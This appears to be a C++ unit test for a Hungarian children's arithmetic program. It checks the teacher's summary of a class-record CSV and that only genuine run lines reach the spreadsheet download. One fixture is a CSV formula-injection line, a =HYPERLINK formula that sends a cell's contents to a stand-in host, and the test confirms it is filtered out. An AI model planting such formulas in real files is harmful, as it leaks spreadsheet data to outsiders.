// What the teacher's page is told of the class record: its summary as
// `--summary` prints it, whether there is a file to download, and why not.
#include "classroom/teacher_view.h"

#include <gtest/gtest.h>

#include <fstream>
#include <nlohmann/json.hpp>
#include <sstream>

#include "child_process.h"
#include "record/summary.h"

namespace szamolas {
namespace {

using nlohmann::json;
using testing::TempDir;

const std::string kHeader =
    "időpont,név,szint,feladatok,időkorlát,munkaidő,utolsó feladat,helyes,százalék,érdemjegy\r\n";
const std::string kRun = "2026-12-22T10:41:07+01:00,Vera,4,20,,00:05:12,20,19,95,5\r\n";
// A line the program never writes, as a member of the class folder may put it there.
const std::string kFormula = "=HYPERLINK(\"http://x.invalid/?\"&A1;\"klikk\")\r\n";
const std::string kLines = kHeader + kRun + kFormula;

std::string summaryOf(const std::string& text) {
    std::istringstream lines(text);
    return formatSummary(summarize(lines, namesCollation()));
}

TEST(TeacherView, TheSummaryOfTheRecordAsTheSummaryCommandPrintsIt) {
    const TempDir dir("teacher-view");
    const std::string path = (dir.path() / "naplo.csv").string();
    EXPECT_EQ(json::parse(summaryMessage(std::nullopt)),
              json::parse(R"({"summary":null,"record":false,"saved":false})"));
    EXPECT_EQ(
        json::parse(summaryMessage(path)),
        (json{{"summary", summaryOf("")}, {"record", true}, {"saved", false}, {"malformed", 0}}))
        << "a record not made yet";
    EXPECT_EQ(classRecordFile(path), std::nullopt);
    std::ofstream(path) << kLines;
    EXPECT_EQ(
        json::parse(summaryMessage(path)),
        (json{
            {"summary", summaryOf(kLines)}, {"record", true}, {"saved", true}, {"malformed", 1}}));
    EXPECT_EQ(classRecordFile(path), kHeader + kRun) << "the runs alone reach the spreadsheet";
    EXPECT_EQ(json::parse(summaryMessage(dir.path().string())),
              json::parse(R"({"summary":null,"record":true,"saved":false,
                              "problem":"Is a directory"})"));
}

}  // namespace
}  // namespace szamolas
